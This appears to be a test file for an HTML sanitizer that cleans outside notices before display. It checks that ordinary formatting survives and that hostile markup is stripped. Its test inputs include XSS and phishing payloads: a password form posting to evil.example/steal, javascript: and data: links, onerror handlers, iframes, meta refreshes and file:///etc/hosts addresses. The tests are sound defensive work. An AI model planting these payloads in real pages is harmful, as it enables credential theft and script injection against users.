import { OUTSIDE_LINK_ATTRIBUTE } from '../../core/notice/outside-links';
import { sanitizeHtml } from './sanitize-html';

/** The cleaned markup once it is in the page, and what in it could act. */
function rendered(untrusted: string | null | undefined) {
  const root = document.createElement('div');
  root.innerHTML = sanitizeHtml(untrusted).markup;
  const all = [...root.querySelectorAll('*')];
  return {
    root,
    text: root.textContent ?? '',
    tags: [...new Set(all.map((el) => el.tagName.toLowerCase()))].sort(),
    handlers: all.filter((el) => [...el.attributes].some((a) => a.name.startsWith('on'))).length,
  };
}

const PICTURE = 'data:image/png;base64,iVBORw0KGgo=';

describe('sanitizeHtml: an ordinary notice', () => {
  const notice = `
    <h3 style="text-align: center">关于发票系统升级的通知</h3>
    <p>尊敬的用户：<br>系统将于 <b>6 月 1 日</b> 升级，届时 <span style="color: #d00; font-weight: bold">暂停开票</span>。</p>
    <ol><li>升级前请完成<em>当日</em>开票；</li><li>升级后<u>重新登录</u>。</li></ol>
    <ul><li>客服电话：<strong>400-000-0000</strong></li></ul>
    <table border="1"><tr><th>时间</th><td colspan="2">00:00—06:00</td></tr></table>
    <p><img src="https://cdn.example.cn/notice.png" alt="示意图" width="200"><img src="${PICTURE}" alt="二维码"></p>
    <p>详见 <a href="https://www.example.cn/notice/1">公告原文</a>。</p>`;

  it('keeps its formatting, its pictures and its link', () => {
    const view = rendered(notice);
    expect(view.tags).toEqual(
      [
        'a',
        'b',
        'br',
        'em',
        'h3',
        'img',
        'li',
        'ol',
        'p',
        'span',
        'strong',
        'table',
        'tbody',
        'td',
        'th',
        'tr',
        'u',
        'ul',
      ].sort(),
    );
    expect(view.root.querySelector('h3')?.getAttribute('style')).toBe('text-align: center');
    expect(view.root.querySelector('span')?.getAttribute('style')).toBe('color: #d00; font-weight: bold');
    expect(view.root.querySelector('td')?.getAttribute('colspan')).toBe('2');
    expect([...view.root.querySelectorAll('img')].map((img) => img.getAttribute('src'))).toEqual([
      'https://cdn.example.cn/notice.png',
      PICTURE,
    ]);
    expect(view.root.querySelector('img')?.getAttribute('width')).toBe('200');
    const link = view.root.querySelector('a');
    expect(link?.getAttribute('href')).toBe('https://www.example.cn/notice/1');
    expect(link?.hasAttribute(OUTSIDE_LINK_ATTRIBUTE)).toBe(true);
    expect(view.text).toContain('暂停开票');
  });

  it('is empty for no markup', () => {
    expect(sanitizeHtml(null).markup).toBe('');
    expect(sanitizeHtml('').markup).toBe('');
  });
});

describe('sanitizeHtml: what outside markup must not do', () => {
  it.each([
    [
      'a form posting a password field to an outside host',
      '<form action="https://evil.example/steal" method="post"><p>请重新输入密码</p><input type="password" name="pwd"><button type="submit">提交</button></form>',
      '请重新输入密码提交',
    ],
    ['a style sheet hiding the tab bar', '<style>ion-tab-bar { display: none !important }</style><p>通知</p>', '通知'],
    ['an outside style sheet', '<style>@import url("https://evil.example/x.css");</style><p>通知</p>', '通知'],
    ['a linked style sheet', '<link rel="stylesheet" href="https://evil.example/x.css"><p>通知</p>', '通知'],
    ['a frame', '<iframe src="https://evil.example/"></iframe><frameset></frameset><p>通知</p>', '通知'],
    [
      'a refresh to an outside page',
      '<meta http-equiv="refresh" content="0;url=https://evil.example/"><p>通知</p>',
      '通知',
    ],
    ['a base address', '<base href="https://evil.example/"><p>通知</p>', '通知'],
    [
      'inputs and buttons outside a form',
      '<input value="x"><textarea>t</textarea><select><option>o</option></select><button>按钮</button>',
      '按钮',
    ],
    [
      'media and SVG',
      '<video src="https://evil.example/v.mp4"></video><svg><a href="https://evil.example/"><text>x</text></a></svg>',
      '',
    ],
    ['scripts', '<script>alert(1)</script><p>通知</p>', '通知'],
  ])('drops %s', (_case, markup, text) => {
    const view = rendered(markup);
    expect(view.tags.filter((t) => t !== 'p')).toEqual([]);
    expect(view.text.trim()).toBe(text);
  });

  it('drops every event attribute', () => {
    const view = rendered(
      '<p onclick="steal()" onmouseover="x()">电话 <b onpointerdown="y()">400</b></p><img src="https://cdn.example.cn/a.png" onerror="alert(1)" onload="z()">',
    );
    expect(view.handlers).toBe(0);
    expect(view.root.querySelector('b')?.textContent).toBe('400');
    expect(view.root.querySelector('img')?.getAttribute('src')).toBe('https://cdn.example.cn/a.png');
  });

  it.each([
    ['https://www.example.cn/a', true],
    ['http://www.example.cn/a', true],
    ['javascript:location="https://evil.example/"', false],
    ['data:text/html;base64,PHNjcmlwdD4=', false],
    ['/tabs/mine', false],
    ['#top', false],
    ['mailto:a@example.cn', false],
    ['file:///etc/hosts', false],
  ])('keeps the link address %s only when it is an http(s) address (%s)', (href, kept) => {
    const link = rendered(`<p><a href='${href}' target="_top" rel="opener">原文</a></p>`).root.querySelector('a');
    expect(link?.textContent).toBe('原文');
    expect(link?.getAttribute('href') ?? null).toBe(kept ? href : null);
    expect(link?.hasAttribute(OUTSIDE_LINK_ATTRIBUTE)).toBe(kept);
    expect(link?.hasAttribute('target')).toBe(false);
    expect(link?.hasAttribute('rel')).toBe(false);
  });

  it('keeps addresses on the elements they belong to and no data attributes of its own', () => {
    const view = rendered(
      `<p href="https://www.example.cn/" src="https://cdn.example.cn/a.png" data-outside-link data-x="1">x</p><a data-outside-link>y</a>`,
    );
    const p = view.root.querySelector('p')!;
    expect([...p.attributes].map((a) => a.name)).toEqual([]);
    expect(view.root.querySelector('a')?.hasAttribute(OUTSIDE_LINK_ATTRIBUTE)).toBe(false);
  });
});

describe('sanitizeHtml pictures', () => {
  it.each([
    ['https://cdn.example.cn/a.png', true],
    ['http://cdn.example.cn/a.png', true],
    [PICTURE, true],
    ['javascript:alert(1)', false],
    ['data:text/html;base64,PHNjcmlwdD4=', false],
    ['ftp://files.example.cn/a.png', false],
    ['/relative/a.png', false],
  ])('keeps the address %s only when it is a web or inline image (%s)', (src, kept) => {
    const img = rendered(`<p>图<img src="${src}" srcset="${src} 2x"></p>`).root.querySelector('img');
    expect(img).not.toBeNull();
    expect(img?.getAttribute('src') ?? null).toBe(kept ? src : null);
    expect(img?.hasAttribute('srcset')).toBe(false);
  });

  it.each([
    ['table background', (a: string) => `<table background="${a}"><tr><td>x</td></tr></table>`, 'table', 'background'],
    ['style url()', (a: string) => `<p style="background: url('${a}') no-repeat">x</p>`, 'p', 'style'],
  ] as const)('%s keeps web pictures and refuses other addresses', (_case, markup, selector, attr) => {
    const kept = (address: string) => rendered(markup(address)).root.querySelector(selector)?.hasAttribute(attr);
    expect(kept('https://cdn.example.cn/a.png')).toBe(true);
    expect(kept('/relative/a.png')).toBe(false);
    expect(kept('file:///etc/hosts')).toBe(false);
  });

  it('keeps a style without pictures and refuses one that could hide an address', () => {
    const style = (css: string) =>
      rendered(`<p style="${css}">x</p>`).root.querySelector('p')?.getAttribute('style') ?? null;
    expect(style('color: red; font-weight: bold')).toBe('color: red; font-weight: bold');
    expect(style('background: \\75 rl(/a.png)')).toBeNull();
    expect(style("background-image: image-set('/a.png' 1x)")).toBeNull();
  });
});
